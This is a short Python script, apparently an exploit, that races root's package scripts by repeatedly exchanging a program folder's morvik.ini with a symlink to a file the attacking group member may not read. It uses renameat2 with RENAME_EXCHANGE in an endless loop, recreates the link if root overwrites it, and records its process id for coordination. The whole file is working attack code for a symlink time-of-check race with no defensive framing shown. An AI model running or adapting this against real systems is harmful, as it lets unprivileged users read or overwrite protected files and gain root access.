#!/usr/bin/python3
"""What a member of the group morvik can do while root's package scripts
run: exchange the program folder's ini file and a link to a file the member
may not read, by name, as fast as it goes, until it is ended.

    swap_ini.py <program folder> <the file the link names> <pid file>

Writes its process id into <pid file> once the link is there and the loop
begins. Should root's write replace the link, it makes another.
"""
import ctypes
import os
import sys

AT_FDCWD = -100
RENAME_EXCHANGE = 2


def main():
    folder, target, pid_file = sys.argv[1:4]
    libc = ctypes.CDLL(None, use_errno=True)
    renameat2 = libc.renameat2
    renameat2.argtypes = [ctypes.c_int, ctypes.c_char_p, ctypes.c_int, ctypes.c_char_p, ctypes.c_uint]
    os.chdir(folder)
    if not os.path.islink(".swap"):
        os.symlink(target, ".swap")
    with open(pid_file + ".new", "w") as out:
        out.write(f"{os.getpid()}\n")
    os.rename(pid_file + ".new", pid_file)
    swaps = 0
    while True:
        renameat2(AT_FDCWD, b"morvik.ini", AT_FDCWD, b".swap", RENAME_EXCHANGE)
        swaps += 1
        if swaps % 64 == 0 and not os.path.islink("morvik.ini") and not os.path.islink(".swap"):
            try:
                os.unlink(".swap")
                os.symlink(target, ".swap")
            except OSError:
                pass


if __name__ == "__main__":
    main()
